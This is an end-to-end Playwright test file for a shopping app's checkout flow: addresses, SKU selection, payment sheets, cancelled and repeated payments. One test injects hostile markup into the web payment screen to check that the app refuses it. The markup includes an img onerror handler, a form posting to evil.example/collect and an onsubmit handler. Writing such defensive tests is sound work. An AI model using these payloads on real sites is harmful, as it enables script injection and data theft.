import { apiGet, assert, axeViolations, passGuide, queryOf, routeOf, signInByPhone, test, toastText, topPage, waitForRoute } from './lib.mjs';

const top = (page) => topPage(page);
/**
 * The payment sheet is looked up in the whole document, whereas the app's own controls are looked
 * up under the top page.
 */
const sheet = (page) => page.locator('.vn-dev-sheet');

/** the session key the app stored, for asking the server what the user sees */
async function sessionKey(page) {
  // The key is stored as JSON, so parsing removes its quotes. When nothing is stored, the fallback
  // text `""` parses to an empty string.
  return page.evaluate(() => JSON.parse(localStorage.getItem('sessionkey') ?? '""'));
}

/** the user's orders on the server, newest first */
async function ordersOnServer(page, baseURL, status = '') {
  // The status filter travels as JSON text: the default becomes `""` and `[1]` stays `[1]`. One
  // page of 50 is requested, so comparing lengths works only while the user has fewer orders than
  // that.
  const data = await apiGet(baseURL, 'v1/getorderlist', { page: 1, count: 50, status: JSON.stringify(status), sessionkey: await sessionKey(page) });
  // The answer may be a bare array or an object holding `list`; callers get an array in both
  // cases.
  return Array.isArray(data) ? data : data.list;
}

/** waits for the toasts of earlier steps to go, so that the next picture shows the screen alone */
async function noToast(page) {
  // With no visible toast this returns at once. A toast that outlasts five seconds is tolerated,
  // because the timeout error is swallowed and the journey goes on.
  await page.locator('.van-toast:visible').first().waitFor({ state: 'hidden', timeout: 5000 }).catch(() => {});
}

/** in the region picker, the option of column `col` named `name` (clicked like a finger would, off-screen ones included) */
async function pickOption(page, col, name) {
  // `hasText` matches a part of the text, so `first()` settles which option is taken when several
  // contain the name.
  const option = top(page).locator('.van-picker-column').nth(col).locator('.van-picker-column__item', { hasText: name }).first();
  // A dispatched event skips Playwright's visibility and scrolling checks, which an option outside
  // the column's window would not pass.
  await option.dispatchEvent('click');
  // Callers pick from province down to district, and the pause lets one column settle before the
  // next is used.
  await page.waitForTimeout(450);
}

/** from home: the first monthly package, every product's SKU chosen, to order confirmation */
async function buyFirstPackage(page, baseURL) {
  const month = await apiGet(baseURL, 'v1/get_month_goods_package_list', { page: 1, limit: 10 });
  // The name of this package finds its tile on the home screen, and its id finds its SKUs, so the
  // screen and the expected values come from one record.
  const pkg = month.list[0];
  const skus = await apiGet(baseURL, 'v1/getproductsku', { id: pkg.id });
  // At least two products are required so that the loop below also covers moving from one product
  // tile to the next.
  assert.ok(skus.product_items.length >= 2, 'the package holds several products with SKUs');
  await top(page).locator('.home-packages .product-column', { hasText: pkg.goods_package_name }).first().click();
  await waitForRoute(page, 'pages/productDetail/productDetail');
  await top(page).locator('.detail-title').waitFor();
  await top(page).locator('.detail-bar__buy').click();
  const dialog = top(page).locator('.sku-dialog');
  await dialog.waitFor();
  const chosen = [];
  for (const [i, product] of skus.product_items.entries()) {
    // The first product's tile is not clicked: the loop relies on the dialog opening with that
    // product selected.
    if (i > 0) await dialog.locator('.sku-tile').nth(i).click();
    // Takes the first SKU in stock. Its `attribute` object maps attribute names to values, and
    // each value is the text of one chip.
    const pick = product.skus.find((s) => s.stock > 0);
    for (const value of Object.values(pick.attribute)) {
      const chip = dialog.locator('.sku-chip', { hasText: value }).first();
      // A chip that is already on is left alone, so that clicking cannot undo a selection the
      // dialog made itself.
      if (!(await chip.evaluate((e) => e.classList.contains('sku-chip--on')))) await chip.click();
    }
    // Pushed in product order, so `chosen[i]` belongs to `products[i]`; the check of the SKU lines
    // on order confirmation depends on that.
    chosen.push(pick);
  }
  await dialog.locator('.sku-buy').click();
  await waitForRoute(page, 'pages/orderPay/orderPay');
  // The route changes before the goods are drawn, so callers get control back only once the goods
  // name is there.
  await top(page).locator('.order-goods__name').waitFor();
  return { pkg, chosen, products: skus.product_items };
}

/** order confirmation → cashier, loaded */
async function toCashier(page) {
  // Expects order confirmation on top with a deliverable address chosen. Without one, submitting
  // shows a toast and the route wait here would run out.
  await top(page).locator('.order-bar__submit').click();
  await waitForRoute(page, 'pages/orderPayMethod/orderPayMethod');
  await top(page).locator('.cashier-pay').waitFor({ state: 'visible', timeout: 5000 });
}

test('a new user adds an address with the region picker, buys a package with SKUs, pays, and opens the order; a cancelled payment leaves it unpaid; a double tap makes one order', async ({ context, baseURL, artifacts }) => {
  const page = await context.newPage();
  await passGuide(page);
  await page.goto('/#/pages/login/login');
  await waitForRoute(page, 'pages/login/login');
  await signInByPhone(page, baseURL, '13800007777');
  await waitForRoute(page, 'pages/index/index');
  await page.evaluate(() => localStorage.setItem('showGroupTips', 'true'));

  const { pkg, chosen, products } = await buyFirstPackage(page, baseURL);

  // no address yet
  const address = top(page).locator('.order-address');
  assert.match(await address.textContent(), /添加收获地址/);
  // Submitting without an address must give a toast and keep the screen, since the next step
  // clicks the address box on it.
  await top(page).locator('.order-bar__submit').click();
  assert.equal(await toastText(page), '请填写收货地址');
  await address.click();
  await waitForRoute(page, 'pages/addressList/addressList');
  // The address list learns from this parameter that order confirmation opened it. Tapping a card
  // further down is then expected to lead back there.
  assert.equal(queryOf(page).frompage, 'orderpay');
  await top(page).getByText('您还没有地址哟~').waitFor();

  // a new address through the region picker
  await top(page).locator('.address-bar__add').click();
  await waitForRoute(page, 'pages/addressDetail/addressDetail');
  const form = top(page).locator('.address-form');
  await form.locator('.address-form__name').fill('陈一');
  await form.locator('.address-form__tel').fill('13800007777');
  await form.locator('.address-form__detail').fill('人民南路四段1号');
  await form.locator('.address-form__region').click();
  await top(page).locator('.van-picker').waitFor();
  await pickOption(page, 0, '四川省');
  await pickOption(page, 1, '成都市');
  await pickOption(page, 2, '武侯区');
  // Both the picture and the accessibility check look at the whole screen, so a leftover toast
  // would end up in them.
  await noToast(page);
  await page.screenshot({ path: `${artifacts}/purchase-address-picker.png` });
  assert.deepEqual(await axeViolations(page), [], 'the edit screen with the picker open');
  await top(page).locator('.van-picker__confirm').click();
  await top(page).locator('.van-picker').waitFor({ state: 'hidden' });
  // The form joins the three region names with spaces, while the address card and order
  // confirmation run them together with the street.
  assert.equal((await form.locator('.address-form__region').textContent()).trim(), '四川省 成都市 武侯区');
  assert.deepEqual(await axeViolations(page), []);
  await top(page).locator('.address-bar__save').click();
  assert.equal(await toastText(page), '保存成功！');
  await waitForRoute(page, 'pages/addressList/addressList');
  const card = top(page).locator('.address-card').first();
  await card.waitFor();
  assert.equal(await card.locator('.address-card__text').textContent(), '四川省成都市武侯区人民南路四段1号');
  // The card keeps the first three and last four digits, so 13800007777 is shown as 138****7777.
  assert.match(await card.locator('.address-card__phone').textContent(), /^138\*\*\*\*7777$/);
  await noToast(page);
  await page.screenshot({ path: `${artifacts}/purchase-address-list.png` });
  assert.deepEqual(await axeViolations(page), []);
  // Tapping the card's text chooses the address for the order and returns to order confirmation.
  await card.locator('.address-card__text').click();
  await waitForRoute(page, 'pages/orderPay/orderPay');

  // order confirmation with the address and the chosen SKUs
  assert.equal(await top(page).locator('.order-address__line').textContent(), '四川省成都市武侯区人民南路四段1号');
  assert.equal(await top(page).locator('.order-goods__count').textContent(), `共含${products.length}件商品`);
  const skuLines = await top(page).locator('.order-summary__sku').allTextContents();
  // Each expected line is the product name, a colon, and each chosen value followed by a
  // semicolon. A product `A` with the values `red` and `L` gives `A:red;L;`, in the order in which
  // the attributes stand in the SKU.
  assert.deepEqual(
    skuLines,
    products.map((p, i) => `${p.product_name}:${Object.values(chosen[i].attribute).map((v) => `${v};`).join('')}`),
  );
  await top(page).locator('.order-summary__note').fill('请尽快发货');
  await page.screenshot({ path: `${artifacts}/purchase-order-confirmation.png` });
  assert.deepEqual(await axeViolations(page), []);

  // the cashier, paid in the development payment sheet
  await toCashier(page);
  // The API price is in hundredths, and `toString` drops trailing zeros: 1990 is shown as 19.9 and
  // 2000 as 20.
  const yuan = (pkg.current_price / 100).toString();
  assert.equal(await top(page).locator('.cashier-amount').textContent(), `￥${yuan}`);
  await page.screenshot({ path: `${artifacts}/purchase-cashier.png` });
  assert.deepEqual(await axeViolations(page), []);
  await top(page).locator('.cashier-pay').click();
  await sheet(page).waitFor();
  assert.match(await sheet(page).textContent(), /开发环境模拟支付/);
  // Gives the sheet time to come to rest, as the wait above ends as soon as it is visible.
  await page.waitForTimeout(400);
  await page.screenshot({ path: `${artifacts}/purchase-pay-sheet.png` });
  await sheet(page).locator('.vn-dev-sheet__confirm').click();
  assert.equal(await toastText(page), '支付成功');
  await waitForRoute(page, 'pages/orderPaySuccess/orderPaySuccess');
  // The result screen carries the order number in its address. It is kept to find this order on
  // the server and to tell it from the next one.
  const paidNo = queryOf(page).id;
  assert.equal(queryOf(page).pid, String(pkg.id));
  // A successful payment adds no `status` parameter; the cancelled one below arrives with `fail`.
  assert.equal(queryOf(page).status, undefined);
  await top(page).getByText('支付成功!').waitFor();
  await top(page).locator('.product-column').first().waitFor();
  await noToast(page);
  await page.screenshot({ path: `${artifacts}/purchase-result-success.png` });
  assert.deepEqual(await axeViolations(page), []);
  // Looked up by number and not by position, so the check does not depend on how the server sorts.
  // `Number` accepts a status or fee sent as text.
  const paid = (await ordersOnServer(page, baseURL)).find((o) => o.order_no === paidNo);
  assert.equal(Number(paid.status), 2, 'the order is paid and waits for delivery');
  assert.equal(Number(paid.total_fee), pkg.current_price);

  // "查看订单" replaces the result screen with the order
  const depth = await page.evaluate(() => document.querySelectorAll('.vn-page').length);
  await top(page).getByText('查看订单').click();
  await waitForRoute(page, 'pages/orderDetail/orderDetail');
  assert.equal(queryOf(page).id, paidNo);
  assert.equal(await page.evaluate(() => document.querySelectorAll('.vn-page').length), depth);

  // a second purchase whose payment is cancelled
  await page.goBack();
  await waitForRoute(page, 'pages/orderPay/orderPay');
  await toCashier(page);
  // The first purchase used the method the cashier had preselected; this one switches, and the
  // sheet has to name the chosen method.
  await top(page).locator('.cashier-method--wechatapp').click();
  await top(page).locator('.cashier-pay').click();
  await sheet(page).waitFor();
  assert.match(await sheet(page).textContent(), /微信支付/);
  await sheet(page).locator('.vn-dev-sheet__cancel').click();
  assert.equal(await toastText(page), '支付失败！');
  await waitForRoute(page, 'pages/orderPaySuccess/orderPaySuccess');
  assert.equal(queryOf(page).status, 'fail');
  const unpaidNo = queryOf(page).id;
  assert.notEqual(unpaidNo, paidNo);
  await top(page).getByText('支付失败！').waitFor();
  await noToast(page);
  await page.screenshot({ path: `${artifacts}/purchase-result-fail.png` });
  assert.deepEqual(await axeViolations(page), []);
  // The list must hold exactly this order: the paid one may not appear under the filter, and this
  // new user has no other unpaid order yet.
  const unpaid = await ordersOnServer(page, baseURL, [1]);
  assert.deepEqual(
    unpaid.map((o) => o.order_no),
    [unpaidNo],
    'the cancelled order is the one under "待付款"',
  );

  // a double tap on the cashier's button creates one order
  await page.goBack();
  await waitForRoute(page, 'pages/orderPay/orderPay');
  await toCashier(page);
  // Counted at the cashier, just before the taps, so the difference covers only what the button
  // creates.
  const before = (await ordersOnServer(page, baseURL)).length;
  // Both clicks run inside one `evaluate` call, so no network answer, timer or redraw can come
  // between them. Two Playwright clicks would leave a gap in which the button might already have
  // changed.
  await top(page)
    .locator('.cashier-pay')
    .evaluate((button) => {
      button.click();
      button.click();
    });
  await sheet(page).waitFor();
  await sheet(page).locator('.vn-dev-sheet__cancel').click();
  await waitForRoute(page, 'pages/orderPaySuccess/orderPaySuccess');
  const after = await ordersOnServer(page, baseURL);
  // A cancelled order stays on the server as unpaid, so exactly one more is expected even though
  // nothing is paid here.
  assert.equal(after.length, before + 1, 'one order for the double tap');
  assert.equal(routeOf(page), 'pages/orderPaySuccess/orderPaySuccess');
});

test('the demo user: an address in an unsupported area is refused, the default one goes on', async ({ context, baseURL }) => {
  const page = await context.newPage();
  await passGuide(page);
  await page.goto('/#/pages/login/login');
  await waitForRoute(page, 'pages/login/login');
  await signInByPhone(page, baseURL, '13800000001');
  await waitForRoute(page, 'pages/index/index');
  await page.evaluate(() => localStorage.setItem('showGroupTips', 'true'));
  const key = await sessionKey(page);
  const addresses = await apiGet(baseURL, 'v1/getaddresslist', { sessionkey: key });
  const month = await apiGet(baseURL, 'v1/get_month_goods_package_list', { page: 1, limit: 20 });
  // The flag may arrive as a number or as text, hence the comparison as a string.
  const far = addresses.find((a) => String(a.is_default) !== '1');
  assert.ok(far, 'the demo user keeps a second address');

  // a package that does not go to that province
  let pkg = null;
  // Details are fetched one package at a time until one lists the address's province as
  // unsupported. A package without such a list counts as delivered everywhere.
  for (const p of month.list) {
    const d = await apiGet(baseURL, 'v1/goods_package_detail', { goods_id: p.id });
    if ((d.un_support_area ?? []).includes(far.province)) {
      pkg = p;
      break;
    }
  }
  assert.ok(pkg, `a monthly package is not delivered to ${far.province}`);
  await page.goto(`/#/pages/productDetail/productDetail?id=${pkg.id}`);
  await waitForRoute(page, 'pages/productDetail/productDetail');
  await top(page).locator('.detail-title').waitFor();
  await top(page).locator('.detail-bar__buy').click();
  // a package whose products offer no choice goes straight on; otherwise the SKU dialog asks
  const dialog = top(page).locator('.sku-dialog');
  // Waits for whichever comes first, the order confirmation route or a SKU dialog on the visible
  // page. Waiting for only one of them would time out for packages that take the other path.
  await page.waitForFunction(() => location.hash.includes('pages/orderPay/orderPay') || !!document.querySelector('.vn-page:not(.vn-page--hidden) .sku-dialog'));
  if (routeOf(page) !== 'pages/orderPay/orderPay') {
    const skus = await apiGet(baseURL, 'v1/getproductsku', { id: pkg.id });
    for (const [i, product] of skus.product_items.entries()) {
      if (i > 0) await dialog.locator('.sku-tile').nth(i).click();
      for (const value of Object.values(product.skus.find((s) => s.stock > 0).attribute)) {
        const chip = dialog.locator('.sku-chip', { hasText: value }).first();
        if (!(await chip.evaluate((e) => e.classList.contains('sku-chip--on')))) await chip.click();
      }
    }
    await dialog.locator('.sku-buy').click();
  }
  await waitForRoute(page, 'pages/orderPay/orderPay');

  await top(page).locator('.order-address').click();
  await waitForRoute(page, 'pages/addressList/addressList');
  await top(page).locator('.address-card__text', { hasText: far.detail_address }).click();
  await waitForRoute(page, 'pages/orderPay/orderPay');
  // The refusal comes on submitting, not on choosing the address: the card is accepted, and then
  // the order stays on order confirmation with a toast.
  await top(page).locator('.order-bar__submit').click();
  assert.equal(await toastText(page), '该地区暂不支持发货');
  assert.equal(routeOf(page), 'pages/orderPay/orderPay');

  await top(page).locator('.order-address').click();
  await waitForRoute(page, 'pages/addressList/addressList');
  // The card is found by its default mark, so the test need not know the text of that address.
  await top(page).locator('.address-card').filter({ has: page.locator('.address-card__default--on') }).locator('.address-card__text').click();
  await waitForRoute(page, 'pages/orderPay/orderPay');
  await toCashier(page);
});

/** POST to the shop API beside the app */
async function apiPost(baseURL, path, params) {
  // The path starts with a slash, so it replaces any path in `baseURL`: `v1/putorder` goes to
  // `/api/v1/putorder`. The HTTP status is not checked here; the caller reads `status` in the
  // body.
  const res = await fetch(new URL(`/api/${path}`, baseURL), { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify(params) });
  return res.json();
}

test('the web payment form screen: hostile markup in the address is refused; the server’s own form is rebuilt and pays at the sandbox page', async ({ context, baseURL, artifacts }) => {
  const page = await context.newPage();
  await passGuide(page);
  await page.goto('/#/pages/login/login');
  await waitForRoute(page, 'pages/login/login');
  await signInByPhone(page, baseURL, '13800008888');
  await waitForRoute(page, 'pages/index/index');
  await noToast(page);

  // Each text departs from a plain form in one way: an image beside the form, a target on another
  // host, and a handler attribute on the form itself.
  const hostile = [
    `<form action="${baseURL}/sandbox/pay/page" method="post"><input type="hidden" name="a" value="1"></form><img src="x" onerror="window.__vnHit=1">`,
    `<form action="https://evil.example/collect" method="post"><input type="hidden" name="a" value="1"></form>`,
    `<form action="${baseURL}/sandbox/pay/page" method="post" onsubmit="window.__vnHit=1"><input type="hidden" name="a" value="1"></form>`,
  ];
  for (const markup of hostile) {
    // Encoding keeps the quotes, slashes and equals signs of the markup inside one query value.
    await page.goto(`/#/pages/alipay/alipay?alipayForm=${encodeURIComponent(markup)}`);
    await waitForRoute(page, 'pages/alipay/alipay');
    assert.equal(await toastText(page), '支付宝打开失败');
    assert.equal(new URL(page.url()).pathname, '/', 'the app stays where it is');
    assert.equal(await page.evaluate(() => document.querySelectorAll('form, img[src="x"]').length), 0, 'nothing of the markup reaches the page');
    // The image and the third form would set this variable if their handlers ran, so it has to
    // stay undefined.
    assert.equal(await page.evaluate(() => window.__vnHit), undefined);
    // Without this wait, the toast of one round could satisfy the check of the next.
    await noToast(page);
  }
  assert.deepEqual(await axeViolations(page), []);

  // an unpaid order, then its web payment: no method code, so the server answers the form
  const sessionkey = await sessionKey(page);
  const addid = (await apiPost(baseURL, 'v1/addaddress', { sessionkey, addid: 0, username: '吴二', phone: '13800008888', province: '浙江省', city: '杭州市', district: '西湖区', address: '文三路1号', default: 1 })).data;
  const addresses = await apiGet(baseURL, 'v1/getaddresslist', { sessionkey });
  const month = await apiGet(baseURL, 'v1/get_month_goods_package_list', { page: 1, limit: 10 });
  const pkg = month.list[0];
  const skus = await apiGet(baseURL, 'v1/getproductsku', { id: pkg.id });
  const put = await apiPost(baseURL, 'v1/putorder', {
    sessionkey,
    goods_package_id: pkg.id,
    num: 1,
    addid: Number(addid) || addresses[0].id,
    paymethod: 'alipayapp',
    buyer_msg: '',
    groupon_id: 0,
    total_fee: pkg.current_price,
    skuid: skus.product_items.map((p) => p.skus.find((s) => s.stock > 0).id),
    state: 0,
  });
  assert.equal(put.status, 1, put.message);
  const orderNo = put.data.orderno;

  // Here the screen gets only the order number, with no markup in its address. Arriving at the
  // sandbox URL shows that the form was submitted and the browser left the app.
  await page.goto(`/#/pages/alipay/alipay?params=${orderNo}`);
  await page.waitForURL(`${baseURL}/sandbox/pay/page`, { timeout: 10000 });
  await page.getByText('确认支付').first().waitFor();
  await page.screenshot({ path: `${artifacts}/purchase-web-pay-page.png` });
  await page.locator('button[type=submit]').click();
  await page.getByText('支付成功').first().waitFor();
  // Uses the session key read before leaving the app, so the query does not depend on the page now
  // open.
  const answer = await apiGet(baseURL, 'v1/getorderlist', { page: 1, count: 50, status: JSON.stringify(''), sessionkey });
  const order = (Array.isArray(answer) ? answer : answer.list).find((o) => o.order_no === orderNo);
  assert.equal(Number(order.status), 2, 'paid through the web payment page');
});

/** an unpaid order of the signed-in user, made on the server as the cashier makes one (an address first) */
async function unpaidOrder(page, baseURL, phone) {
  const sessionkey = await sessionKey(page);
  let addresses = await apiGet(baseURL, 'v1/getaddresslist', { sessionkey });
  if (!addresses.length) {
    await apiPost(baseURL, 'v1/addaddress', { sessionkey, addid: 0, username: '郑三', phone, province: '浙江省', city: '杭州市', district: '西湖区', address: '文三路2号', default: 1 });
    addresses = await apiGet(baseURL, 'v1/getaddresslist', { sessionkey });
  }
  const month = await apiGet(baseURL, 'v1/get_month_goods_package_list', { page: 1, limit: 10 });
  const pkg = month.list[0];
  const skus = await apiGet(baseURL, 'v1/getproductsku', { id: pkg.id });
  const put = await apiPost(baseURL, 'v1/putorder', {
    sessionkey,
    goods_package_id: pkg.id,
    num: 1,
    addid: addresses[0].id,
    paymethod: 'alipayapp',
    buyer_msg: '',
    groupon_id: 0,
    total_fee: pkg.current_price,
    skuid: skus.product_items.map((p) => p.skus.find((s) => s.stock > 0).id),
    state: 0,
  });
  assert.equal(put.status, 1, put.message);
  return { orderNo: put.data.orderno, pkg };
}

/** the order's state on the server */
async function orderStatus(page, baseURL, orderNo) {
  return Number((await ordersOnServer(page, baseURL)).find((o) => o.order_no === orderNo)?.status);
}

test('an unpaid order is paid later: "支付" on the order list (after a first sheet was cancelled) and "立即支付" on its detail, each with the provider chosen in the sheet', async ({ context, baseURL, artifacts }) => {
  const phone = '13800006666';
  const page = await context.newPage();
  await passGuide(page);
  await page.goto('/#/pages/login/login');
  await waitForRoute(page, 'pages/login/login');
  await signInByPhone(page, baseURL, phone);
  await waitForRoute(page, 'pages/index/index');
  await page.evaluate(() => localStorage.setItem('showGroupTips', 'true'));
  const first = await unpaidOrder(page, baseURL, phone);
  const second = await unpaidOrder(page, baseURL, phone);
  const payOrders = [];
  page.on('request', (r) => {
    if (r.url().includes('/api/v1/payorder')) payOrders.push(r.postDataJSON());
  });

  // the order list under "待付款"
  await page.goto('/#/pages/index/index');
  await page.goto('/#/pages/orderList/orderList?type=1');
  await waitForRoute(page, 'pages/orderList/orderList');
  const card = top(page).locator('.order-card').filter({ hasText: first.orderNo });
  await card.waitFor();
  const depth = await page.evaluate(() => document.querySelectorAll('.vn-page').length);
  const choices = page.locator('.van-action-sheet');
  // the sheet cancelled: nothing is paid, the list stays
  await card.locator('.order-card__button', { hasText: /^\s*支付\s*$/ }).click();
  await choices.waitFor();
  await page.waitForTimeout(400);
  await noToast(page);
  await page.screenshot({ path: `${artifacts}/repay-list-sheet.png` });
  assert.deepEqual(await axeViolations(page, { whole: true }), []);
  await choices.locator('.van-action-sheet__cancel').click();
  await choices.waitFor({ state: 'hidden' });
  await page.waitForTimeout(300);
  assert.equal(routeOf(page), 'pages/orderList/orderList');
  assert.deepEqual(payOrders, []);
  assert.equal(await sheet(page).count(), 0);
  // then "微信支付"
  await card.locator('.order-card__button', { hasText: /^\s*支付\s*$/ }).click();
  await choices.locator('.van-action-sheet__item', { hasText: '微信支付' }).click();
  await sheet(page).waitFor();
  assert.match(await sheet(page).textContent(), /微信支付/);
  await sheet(page).locator('.vn-dev-sheet__confirm').click();
  assert.equal(await toastText(page), '支付成功');
  await waitForRoute(page, 'pages/orderPaySuccess/orderPaySuccess');
  assert.equal(queryOf(page).id, first.orderNo);
  assert.equal(queryOf(page).pid, String(first.pkg.id));
  assert.equal(queryOf(page).status, undefined);
  assert.equal(await page.evaluate(() => document.querySelectorAll('.vn-page').length), depth, 'the result took the list’s place');
  assert.deepEqual(payOrders, [{ order_no: first.orderNo, paymethod: 'wechatapp', sessionkey: await sessionKey(page) }]);
  assert.equal(await orderStatus(page, baseURL, first.orderNo), 2, 'paid from the list');

  // the other order's detail: "立即支付", then "支付宝"
  await page.goto(`/#/pages/orderDetail/orderDetail?id=${second.orderNo}`);
  await page.reload();
  await waitForRoute(page, 'pages/orderDetail/orderDetail');
  await top(page).locator('.od-bar__button', { hasText: '立即支付' }).click();
  await choices.locator('.van-action-sheet__item', { hasText: '支付宝' }).click();
  await sheet(page).waitFor();
  assert.match(await sheet(page).textContent(), /支付宝/);
  await sheet(page).locator('.vn-dev-sheet__confirm').click();
  assert.equal(await toastText(page), '支付成功');
  await waitForRoute(page, 'pages/orderPaySuccess/orderPaySuccess');
  assert.equal(queryOf(page).id, second.orderNo);
  assert.equal(await page.evaluate(() => document.querySelectorAll('.vn-page').length), 1, 'the result took the detail’s place');
  assert.equal(payOrders.at(-1).paymethod, 'alipayapp');
  assert.equal(await orderStatus(page, baseURL, second.orderNo), 2, 'paid from the detail');
  assert.equal(payOrders.length, 2, 'no order was paid twice');
});

test('leaving the cashier while the order is on its way: the late answer opens no payment sheet and moves no screen; the order waits unpaid in the order list', async ({ context, baseURL, artifacts }) => {
  const phone = '13800005555';
  const page = await context.newPage();
  await passGuide(page);
  await page.goto('/#/pages/login/login');
  await waitForRoute(page, 'pages/login/login');
  await signInByPhone(page, baseURL, phone);
  await waitForRoute(page, 'pages/index/index');
  await page.evaluate(() => localStorage.setItem('showGroupTips', 'true'));
  const sessionkey = await sessionKey(page);
  await apiPost(baseURL, 'v1/addaddress', { sessionkey, addid: 0, username: '钱四', phone, province: '浙江省', city: '杭州市', district: '西湖区', address: '文三路3号', default: 1 });
  await buyFirstPackage(page, baseURL);
  await top(page).locator('.order-address').click();
  await waitForRoute(page, 'pages/addressList/addressList');
  await top(page).locator('.address-card__text').first().click();
  await waitForRoute(page, 'pages/orderPay/orderPay');
  await top(page).locator('.order-address__line').waitFor();
  await toCashier(page);

  // a slow network: the order request takes three seconds to reach the shop
  let created = null;
  await page.route('**/api/v1/putorder', async (route) => {
    await new Promise((r) => setTimeout(r, 3000));
    const res = await route.fetch();
    created = (await res.json())?.data?.orderno ?? null;
    await route.fulfill({ response: res });
  });
  const payOrders = [];
  page.on('request', (r) => {
    if (r.url().includes('/api/v1/payorder')) payOrders.push(r.url());
  });
  await top(page).locator('.cashier-pay').click();
  await page.waitForTimeout(300);
  await page.locator('.vn-page:not(.vn-page--hidden) .vn-navbar__back').click();
  await waitForRoute(page, 'pages/orderPay/orderPay');

  // the answer arrives, and then a while longer: nothing opens, the screen stays
  const until = Date.now() + 10000;
  while (!created) {
    assert.ok(Date.now() < until, 'the order request was answered');
    await page.waitForTimeout(100);
  }
  await page.waitForTimeout(2000);
  assert.equal(await sheet(page).count(), 0, 'no payment sheet');
  assert.equal(routeOf(page), 'pages/orderPay/orderPay');
  assert.equal(await page.locator('.vn-page').count(), 3, 'home, the package, order confirmation');
  assert.deepEqual(payOrders, []);
  await noToast(page);
  await page.screenshot({ path: `${artifacts}/cashier-left-order-confirmation.png` });

  // the order was made and waits, unpaid, under "待付款"
  await page.unroute('**/api/v1/putorder');
  assert.equal(await orderStatus(page, baseURL, created), 1);
  await page.goto('/#/pages/orderList/orderList?type=1');
  await waitForRoute(page, 'pages/orderList/orderList');
  const card = top(page).locator('.order-card').filter({ hasText: created });
  await card.waitFor();
  assert.equal((await card.locator('.order-card__state').textContent()).trim(), '待付款');
});
